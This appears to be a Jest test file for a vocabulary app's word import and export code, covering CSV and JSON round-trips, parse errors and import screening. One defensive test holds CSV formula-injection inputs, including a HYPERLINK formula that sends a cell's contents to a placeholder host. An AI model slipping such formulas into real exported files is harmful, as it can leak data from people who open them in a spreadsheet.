import { Word } from '../models/word_model';
import { joinItems, parseCsv, planImport, readWordFile, splitItems, wordsToCsv, wordsToJson, wordsToWrite } from './word_backup';
import { headwordProblem } from './word_repository';

const word = (headword: string, meanings: string[] = [], rest: Partial<Record<'sentences' | 'synonyms' | 'antonyms' | 'tenses', string[]>> = {}) =>
  new Word(headword, meanings, rest.sentences ?? [], rest.synonyms ?? [], rest.antonyms ?? [], rest.tenses ?? []);

function read(text: string) {
  const result = readWordFile(text);
  if (!result.ok) throw new Error(`unexpected refusal: ${result.message}`);
  return result;
}

const maps = (words: readonly Word[]) => words.map((w) => w.toMap());

// Texts that break naive writers and readers: separators, quotes, line breaks, escapes, other scripts.
const tricky: Array<[string, Word]> = [
  ['commas and quotes', word('say "hi", then', ['a, b', '"quoted"', 'end"'], { sentences: ['He said, "Run!"'] })],
  ['line breaks of every kind', word('multi', ['line one\nline two', 'crlf\r\nhere', 'cr\ronly'])],
  ['pipes and backslashes inside items', word('a|b', ['x | y', 'back\\slash', 'trailing\\', '|', '\\|'], { synonyms: [' padded ', '  '] })],
  ['non-Latin text and emoji', word('日本語', ['にほんご', 'язык'], { synonyms: ['עברית'], tenses: ['😀 smile'] })],
  ['empty lists and a headword with spaces', word(' run ', ['move fast'])],
  ['an empty item among others', word('gap', ['', 'second', ''])],
  ['a tab and a semicolon', word('tab\there', ['semi;colon'])],
];

describe('export formats', () => {
  it.each(tricky)('JSON keeps %s exactly', (_name, original) => {
    const back = read(wordsToJson([original]));
    expect(back.format).toBe('json');
    expect(maps(back.words)).toEqual(maps([original]));
  });

  it.each(tricky)('CSV keeps %s exactly', (_name, original) => {
    const back = read(wordsToCsv([original]));
    expect(back.format).toBe('csv');
    expect(maps(back.words)).toEqual(maps([original]));
  });

  it('writes JSON with a format marker and the six fields in order, and CSV with a header and one row per word', () => {
    const words = [word('run', ['move fast'], { tenses: ['ran', 'run'] }), word('a, b', ['x'])];
    const json = JSON.parse(wordsToJson(words, new Date('2026-01-02T03:04:05Z'))) as Record<string, unknown>;
    expect(json).toEqual({ format: 'quillsprout-words', version: 2, exportedAt: '2026-01-02T03:04:05.000Z', words: maps(words) });
    expect(Object.keys((json.words as object[])[0]!)).toEqual(['word', 'meanings', 'sentences', 'synonyms', 'antonyms', 'tenses']);
    expect(wordsToCsv(words)).toBe('word,meanings,sentences,synonyms,antonyms,tenses\r\nrun,move fast,,,,ran | run\r\n"a, b",x,,,,\r\n');
  });

  it.each([
    [[], ''],
    [['one'], 'one'],
    [['a', 'b'], 'a | b'],
    [['x|y'], 'x\\|y'],
    [['c:\\dir'], 'c:\\\\dir'],
  ])('joins %j as %j and splits it back', (items, cell) => {
    expect(joinItems(items)).toBe(cell);
    expect(splitItems(cell)).toEqual(items);
  });

  // Every formula trigger, in the headword and in a list's first item, with and without quotes already in front.
  it.each(['=1+1', '+1', '-1', '@SUM(A1)', '\tcmd', '\rcmd', "'=1+1", "''@x", '=HYPERLINK("http://x/?"&A1,"c")'])(
    'writes %j so no spreadsheet runs it, and reads it back exactly',
    (text) => {
      const original = word(text, [text, 'plain'], { synonyms: [text] });
      const csv = wordsToCsv([original]);
      const cells = parseCsv(csv)[1]!;
      for (const cell of [cells[0]!, cells[1]!, cells[3]!]) expect(cell.startsWith("'")).toBe(true);
      expect(maps(read(csv).words)).toEqual(maps([original]));
    },
  );

  it("leaves cells without a trigger as they are, a leading ' included", () => {
    const original = word("'quoted", ["it's", "'"], { synonyms: ['a=b', 'x-y'] });
    expect(wordsToCsv([original])).toBe("word,meanings,sentences,synonyms,antonyms,tenses\r\n'quoted,it's | ',,a=b | x-y,,\r\n");
    expect(maps(read(wordsToCsv([original])).words)).toEqual(maps([original]));
  });

  it('reads lists typed by hand with or without spaces around the pipes', () => {
    expect(splitItems('a|b |  c')).toEqual(['a', 'b', ' c']);
  });

  it('round-trips many words in both formats', () => {
    const words = Array.from({ length: 300 }, (_, i) => word(`w${i}`, [`meaning ${i}, with "quotes"`], { sentences: [`line\n${i}`] }));
    expect(maps(read(wordsToJson(words)).words)).toEqual(maps(words));
    expect(maps(read(wordsToCsv(words)).words)).toEqual(maps(words));
  });
});

describe('reading files', () => {
  it.each([
    ['a header', 'Front,Back\nephemeral,lasting a short time\nlucid,"clear, easy"\n'],
    ['no header', 'ephemeral,lasting a short time\r\nlucid,"clear, easy"'],
    ['tabs and padding', 'word\tdefinition\n ephemeral \t lasting a short time \nlucid\tclear, easy\n\n'],
    ['a byte-order mark', '\uFEFFephemeral,lasting a short time\nlucid,"clear, easy"\n'],
  ])('reads a two-column flash-card CSV with %s', (_name, text) => {
    const result = read(text);
    expect(result.format).toBe('two-column');
    expect(maps(result.words)).toEqual(maps([word('ephemeral', ['lasting a short time']), word('lucid', ['clear, easy'])]));
  });

  it('reads an empty meaning cell as no meaning, and a bare JSON list of words', () => {
    expect(maps(read('lonely,\n').words)).toEqual(maps([word('lonely')]));
    expect(maps(read('[{"word":"run","meanings":["go"]}]').words)).toEqual(maps([word('run', ['go'])]));
  });

  it.each([
    ['', 'The file is empty.'],
    [' \n\r\n', 'The file is empty.'],
    ['\u0089PNG\r\n\u001a\n\u0000\u0000\u0000', 'This is not a JSON or CSV file.'],
    ['{"words": [', 'The file is not valid JSON.'],
    ['{"name": "something else"}', 'This JSON file is not a word backup.'],
    ['{"format": "quillsprout-words", "version": 3, "words": []}', 'This backup comes from a newer version of the app; update the app to import it.'],
    ['[{"word": "run", "meanings": "go"}]', 'Entry 1 is not a word: "meanings" is not a list of texts.'],
    ['[{"word": "run"}, 7]', 'Entry 2 is not a word.'],
    ['just one column\nper line\n', 'Row 1 has 1 column; expected 2 (word, meaning), or those of an exported CSV.'],
    ['a,b\nc,d,e\n', 'Row 2 has 3 columns; expected 2 (word, meaning), or those of an exported CSV.'],
    ['word,meanings,sentences,synonyms,antonyms,tenses\nrun,go\n', 'Row 2 has 2 columns; expected 6 (word, meanings, sentences, synonyms, antonyms, tenses).'],
    ['run,"never closed\n', 'A quoted cell that starts on line 1 is never closed.'],
  ])('refuses %j with a message', (text, message) => {
    expect(readWordFile(text)).toEqual({ ok: false, message });
  });

  it('parses RFC 4180 rows: doubled quotes, line breaks in quotes, an empty last cell', () => {
    expect(parseCsv('a,"b ""c""",\r\n"x\r\ny",z')).toEqual([['a', 'b "c"', ''], ['x\r\ny', 'z']]);
  });
});

describe('planning an import', () => {
  const stored = new Set(['run', 'lucid']);
  const file = [
    word('run', ['new meaning']),
    word('fresh', ['one']),
    word('calm', ['still']),
    word('a/b'),
    word(''),
    word('..'),
    word('__init__'),
    word('x'.repeat(1501)),
    word('y'.repeat(101)),
    word('many', Array.from({ length: 51 }, (_, i) => `m${i}`)),
    word('ltr\u202eevil\u200btxt', ['spoof']),
    word('fresh', ['two']),
    word('Run'),
  ];
  const plan = planImport(file, stored, headwordProblem);

  it('sorts the words into new, already stored and refused, the last of a repeated headword counting', () => {
    // The repeated word takes its last row's place as well as its content: after "calm", not before it.
    expect(plan.fresh.map((w) => [w.word, w.meanings])).toEqual([
      ['calm', ['still']],
      ['fresh', ['two']],
      ['Run', []],
    ]);
    expect(plan.existing.map((w) => w.word)).toEqual(['run']);
    expect(plan.repeated).toBe(1);
    expect(plan.refused.map((r) => r.word.slice(0, 8))).toEqual(['a/b', '', '..', '__init__', 'xxxxxxxx', 'yyyyyyyy', 'many', 'ltr\u202eevil']);
    expect(plan.refused[0]!.reason).toBe('a word cannot contain "/"');
    // The database's size limits refuse as well, so nothing is sent that the rules would turn away.
    expect(plan.refused.slice(5).map((r) => r.reason)).toEqual([
      'The word is too long (at most 100 characters).',
      'A list can hold at most 50 entries.',
      'The word cannot contain control, text-direction or invisible characters.',
    ]);
  });

  it.each([
    ['skip', ['calm', 'fresh', 'Run']],
    ['replace', ['calm', 'fresh', 'Run', 'run']],
  ] as const)('writes for "%s" exactly %j', (choice, headwords) => {
    expect(wordsToWrite(plan, choice).map((w) => w.word)).toEqual(headwords);
  });
});

describe('schedules in a JSON backup', () => {
  const schedule = {
    headword: 'run',
    due: Date.UTC(2026, 2, 13),
    stability: 2.3,
    difficulty: 2.1,
    state: 2 as const,
    scheduledDays: 3,
    reps: 1,
    lapses: 0,
    lastReview: Date.UTC(2026, 2, 10),
  };
  const words = [new Word('run', ['to move fast'], [], [], [], []), new Word('walk', ['to move slowly'], [], [], [], [])];

  it('carries a word’s schedule there and back; a word without one stays new', () => {
    const text = wordsToJson(words, new Date(0), new Map([['run', schedule]]));
    const read = readWordFile(text);
    expect(read).toMatchObject({ ok: true, words, schedules: [schedule] });
    expect((JSON.parse(text) as { words: Record<string, unknown>[] }).words[1]).not.toHaveProperty('schedule');
  });

  it.each([
    ['a version 1 file', { format: 'quillsprout-words', version: 1, words: [words[0]!.toMap()] }],
    ['a schedule of another shape', { format: 'quillsprout-words', version: 2, words: [{ ...words[0]!.toMap(), schedule: { due: 'soon' } }] }],
  ])('imports the words of %s without schedules', (_case, file) => {
    expect(readWordFile(JSON.stringify(file))).toMatchObject({ ok: true, words: [words[0]], schedules: [] });
  });
});

describe('translations of the meanings in a backup', () => {
  const plain = word('lucid', ['clear']);
  const translated = new Word('amble', ['walk slowly', 'a leisurely walk'], [], [], [], [], { es: ['pasear', ''], ar: ['يتمشّى', 'نزهة'] });

  it('travel in JSON and in an extra CSV column, and come back exactly', () => {
    for (const text of [wordsToJson([translated, plain]), wordsToCsv([translated, plain])]) {
      expect(maps(read(text).words)).toEqual(maps([translated, plain]));
    }
    expect(wordsToCsv([translated, plain]).split('\r\n')[0]).toBe('word,meanings,sentences,synonyms,antonyms,tenses,translations');
  });

  it('leave files without them as they were, and such files import as before', () => {
    expect(wordsToCsv([plain]).split('\r\n')[0]).toBe('word,meanings,sentences,synonyms,antonyms,tenses');
    expect(JSON.parse(wordsToJson([plain])).words[0]).not.toHaveProperty('translations');
    const older = '{"format":"quillsprout-words","version":1,"exportedAt":"2026-01-01T00:00:00.000Z","words":[{"word":"lucid","meanings":["clear"],"sentences":[],"synonyms":[],"antonyms":[],"tenses":[]}]}';
    expect(maps(read(older).words)).toEqual(maps([plain]));
    expect(read(older).words[0]!.translations).toBeUndefined();
  });

  it('refuse a translations cell that cannot be read, naming its row', () => {
    const csv = 'word,meanings,sentences,synonyms,antonyms,tenses,translations\r\namble,walk slowly,,,,,"{""es"": 3}"\r\n';
    expect(() => read(csv)).toThrow('Row 2 has translations that cannot be read.');
  });
});
